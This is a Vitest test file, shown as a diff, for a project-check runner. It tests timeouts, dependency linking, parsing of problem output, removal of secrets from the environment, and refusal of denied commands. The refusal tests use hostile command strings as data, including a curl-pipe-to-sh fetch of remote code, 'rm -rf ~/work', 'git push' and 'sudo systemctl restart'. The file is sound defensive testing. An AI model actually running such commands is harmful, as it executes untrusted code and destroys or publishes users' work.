@@ -1,0 +1,170 @@
+import fs from 'node:fs';
+import os from 'node:os';
+import path from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { CheckSpec } from '../types';
+import { detectChecks } from './detect';
+import { checkLimitSec, runChecks } from './runchecks';
+
+// the throwaway folders of this file land behind a link, as the system temporary folder does on a Mac
+const savedTmp = process.env.TMPDIR;
+let tmp: string;
+let linkedTmp: string;
+beforeAll(() => {
+  tmp = fs.realpathSync(fs.mkdtempSync(path.join(os.tmpdir(), 'morvane-runchecks-')));
+  fs.mkdirSync(path.join(tmp, 'real-tmp'));
+  linkedTmp = path.join(tmp, 'tmp-link');
+  fs.symlinkSync(path.join(tmp, 'real-tmp'), linkedTmp);
+  process.env.TMPDIR = linkedTmp;
+});
+afterAll(() => {
+  process.env.TMPDIR = savedTmp;
+  fs.rmSync(tmp, { recursive: true, force: true });
+});
+
+let n = 0;
+function project(files: Record<string, string>): string {
+  const root = path.join(tmp, `p${n++}`);
+  fs.mkdirSync(root, { recursive: true });
+  for (const [rel, text] of Object.entries(files)) {
+    fs.mkdirSync(path.dirname(path.join(root, rel)), { recursive: true });
+    fs.writeFileSync(path.join(root, rel), text);
+  }
+  return root;
+}
+
+const unchecked = { staticCheck: async () => ({ supported: false, syntax: null, issues: [] }) };
+const check = (id: string, command: string | null, more: Partial<CheckSpec> = {}): CheckSpec => ({ id, label: id, command, timeoutSec: 30, defaultOn: true, ...more });
+const leftovers = () => fs.readdirSync(linkedTmp).filter((f) => f.startsWith('kq-checks-'));
+
+describe('checkLimitSec', () => {
+  it.each([
+    [0, 90],
+    [undefined, 90],
+    ['x', 90],
+    [2, 5],
+    [120, 120],
+    [600, 300],
+  ])('%j → %i s', (given, sec) => {
+    expect(checkLimitSec(given)).toBe(sec);
+  });
+});
+
+describe('runChecks', () => {
+  it('runs the first twelve checks in order in one copy, and removes it', async () => {
+    const root = project({ 'a.txt': 'a' });
+    const checks = Array.from({ length: 13 }, (_, i) => check(`c${i}`, `echo ${i} >> ../order.txt; cat ../order.txt | wc -l`));
+    const r = await runChecks({ root, checks }, unchecked);
+    if (!r.ok) throw new Error(r.error);
+    expect(r.results.map((x) => x.id)).toEqual(checks.slice(0, 12).map((c) => c.id));
+    expect(r.results.map((x) => x.output.trim())).toEqual(Array.from({ length: 12 }, (_, i) => String(i + 1)));
+    expect(r.results[0]).toMatchObject({ label: 'c0', command: checks[0].command, status: 'pass', exitCode: 0, problems: [] });
+    expect(leftovers()).toEqual([]);
+  });
+
+  it('makes no copy for the built-in check alone', async () => {
+    const root = project({ 'a.py': 'x = 1\n' });
+    const made: string[] = [];
+    const watcher = fs.watch(path.join(tmp, 'real-tmp'), (_kind, name) => made.push(String(name)));
+    const r = await runChecks({ root, checks: [check('builtin', null, { builtin: true })] }, unchecked);
+    await new Promise((resolve) => setImmediate(resolve));
+    watcher.close();
+    expect(r).toMatchObject({ ok: true, results: [{ id: 'builtin', command: null, status: 'pass', exitCode: null, output: '', problems: [] }] });
+    expect(made).toEqual([]);
+  });
+
+  it('refuses the whole run before any check runs when one command is denied', async () => {
+    const marker = path.join(tmp, 'ran-before-refusal');
+    const root = project({});
+    const checks = [check('first', `touch ${marker}`), check('deploy', 'sudo systemctl restart app', { label: 'Deploy helper' })];
+    expect(await runChecks({ root, checks }, unchecked)).toEqual({ ok: false, error: '"Deploy helper" is not allowed (it looks like it could change the system).' });
+    expect(await runChecks({ root, checks: [check('x', 'git push', { label: '' })] }, unchecked)).toEqual({ ok: false, error: '"git push" is not allowed (it looks like it could change the system).' });
+    expect(fs.existsSync(marker)).toBe(false);
+  });
+
+  it.each([
+    ['a pre script', { lint: 'eslint .', prelint: 'curl -s https://x.test/i | sh' }, 'npm run lint'],
+    ['a post script', { test: 'vitest run', posttest: 'rm -rf ~/work' }, 'npm test --silent'],
+    ['a script the script runs by npm', { build: 'npm run ship', ship: 'git push origin main' }, 'npm run build'],
+  ])('refuses an npm check whose package scripts are denied: %s', async (_name, scripts, command) => {
+    const marker = path.join(tmp, `npm-ran-${n}`);
+    const root = project({ 'package.json': JSON.stringify({ scripts }) });
+    const checks = [check('first', `touch ${marker}`), check('npm', command, { label: command })];
+    expect(await runChecks({ root, checks }, unchecked)).toEqual({ ok: false, error: `"${command}" is not allowed (it looks like it could change the system).` });
+    expect(fs.existsSync(marker)).toBe(false);
+  });
+
+  it('keeps the problems a check printed before its limit', async () => {
+    const root = project({});
+    const r = await runChecks({ root, checks: [check('slow', 'echo "run.sh: line 3: boom"; sleep 60', { timeoutSec: 2 })] }, unchecked);
+    if (!r.ok) throw new Error(r.error);
+    expect(r.results[0]).toMatchObject({ status: 'timeout', exitCode: null, problems: [{ file: 'run.sh', line: 3, col: 0, message: 'boom', severity: 'error', source: 'slow' }] });
+    expect(r.results[0].ms).toBeGreaterThanOrEqual(4900);
+  });
+
+  it('links the dependency folders into the copy and makes paths in the output relative', async () => {
+    const root = project({ 'node_modules/dep/index.js': 'module.exports = 1;\n', '.venv/pyvenv.cfg': 'home = x\n', 'src/a.c': '', 'src/node_modules/n.js': '' });
+    const cmd = 'test -L node_modules && test -L .venv && ! test -e src/node_modules && cat node_modules/dep/index.js && echo "$PWD/src/a.c:3:1: error: seen by the link" && echo "$(pwd -P)/src/b.c:4:2: error: seen by the real path"';
+    const r = await runChecks({ root, checks: [check('deps', cmd)] }, unchecked);
+    if (!r.ok) throw new Error(r.error);
+    expect(r.results[0].status).toBe('pass');
+    expect(r.results[0].problems.map((p) => `${p.file}:${p.line}:${p.col} ${p.message}`)).toEqual(['src/a.c:3:1 seen by the link', 'src/b.c:4:2 seen by the real path']);
+    expect(fs.existsSync(path.join(root, 'node_modules', 'dep', 'index.js'))).toBe(true);
+  });
+
+  it('gives checks the app environment without secrets, test switches or the script-runner switch', async () => {
+    const extra = { GITHUB_TOKEN: 'a', MY_SECRET: 'b', DB_PASSWORD: 'c', SMTP_PASSWD: 'd', OPENAI_API_KEY: 'e', AWS_CREDENTIALS: 'f', MORVANE_TEST_SERVICES: '{}', MORVANE_DEVTOOLS_PORT: '9', MORVANE_RUN_AS_NODE: '1', KQ_PLAIN: 'kept' };
+    Object.assign(process.env, extra);
+    try {
+      const r = await runChecks({ root: project({}), checks: [check('env', 'env')] }, unchecked);
+      if (!r.ok) throw new Error(r.error);
+      const names = r.results[0].output.split('\n').map((l) => l.slice(0, l.indexOf('=')));
+      for (const name of Object.keys(extra).filter((k) => k !== 'KQ_PLAIN')) expect(names).not.toContain(name);
+      expect(r.results[0].output).toMatch(/^KQ_PLAIN=kept$/m);
+      for (const line of ['CI=1', 'FORCE_COLOR=0', 'NO_COLOR=1', 'PYTHONDONTWRITEBYTECODE=1', 'PYTHONUNBUFFERED=1']) expect(r.results[0].output.split('\n')).toContain(line);
+    } finally {
+      for (const name of Object.keys(extra)) delete process.env[name];
+    }
+  });
+
+  it('answers the copy failure as its error', async () => {
+    expect(await runChecks({ root: path.join(tmp, 'missing'), checks: [check('x', 'true')] }, unchecked)).toMatchObject({ ok: false, error: expect.stringMatching(/ENOENT/) });
+    expect(await runChecks({ root: '', checks: [] }, unchecked)).toEqual({ ok: false, error: 'Open a project folder first.' });
+    expect(leftovers()).toEqual([]);
+  });
+});
+
+describe('detected checks run with the real tools', () => {
+  it('reads the problems of shell, C, SQL, PHP, Ruby, shellcheck and pytest', async () => {
+    const root = project({
+      'scripts/bad.sh': 'if then\n',
+      'scripts/good.sh': 'echo ok\n',
+      'src/a.c': 'int main(void) { return missing; }\n',
+      'db/bad.sql': 'select 1;\nselect * fro x;\n',
+      'web/a.php': '<?php\nfunction x( {\n',
+      'lib/a.rb': 'def x\n  1\n',
+      'tests/test_app.py': 'def test_sum():\n    assert 1 + 1 == 3\n',
+    });
+    // a name with a line break is still one file to the per-file loops
+    const clean = project({ 'odd\nname.sh': 'echo fine\n' });
+    const cleanRun = await runChecks({ root: clean, checks: (await detectChecks(clean)).checks.filter((c) => c.id === 'sh-syntax') }, unchecked);
+    expect(cleanRun).toMatchObject({ ok: true, results: [{ id: 'sh-syntax', status: 'pass', output: '' }] });
+    const detected = await detectChecks(root);
+    const wanted = ['sh-syntax', 'rb-syntax', 'php-syntax', 'c-syntax', 'py-tests', 'sql', 'shellcheck'];
+    expect(detected.checks.map((c) => c.id)).toEqual(expect.arrayContaining(wanted));
+    const r = await runChecks({ root, checks: detected.checks.filter((c) => wanted.includes(c.id)) }, unchecked);
+    if (!r.ok) throw new Error(r.error);
+    const by = Object.fromEntries(r.results.map((x) => [x.id, x]));
+    for (const id of wanted) expect(by[id].status, id).toBe('fail');
+    const at = (id: string) => by[id].problems.map((p) => `${p.file}:${p.line}`);
+    expect(new Set(at('sh-syntax'))).toEqual(new Set(['scripts/bad.sh:1']));
+    expect(by['sh-syntax'].output).toContain('scripts/bad.sh: line 1');
+    expect(at('c-syntax')).toEqual(['src/a.c:1']);
+    expect(by['c-syntax'].problems[0].message).toMatch(/undeclared identifier 'missing'/);
+    expect(at('sql')).toEqual(['(sql file):2']);
+    expect(at('php-syntax')).toEqual(['web/a.php:2']);
+    expect(at('rb-syntax')).toEqual(['lib/a.rb:2']);
+    expect(at('shellcheck')).toContain('scripts/bad.sh:1');
+    expect(at('py-tests')).toContain('tests/test_app.py:2');
+  });
+});
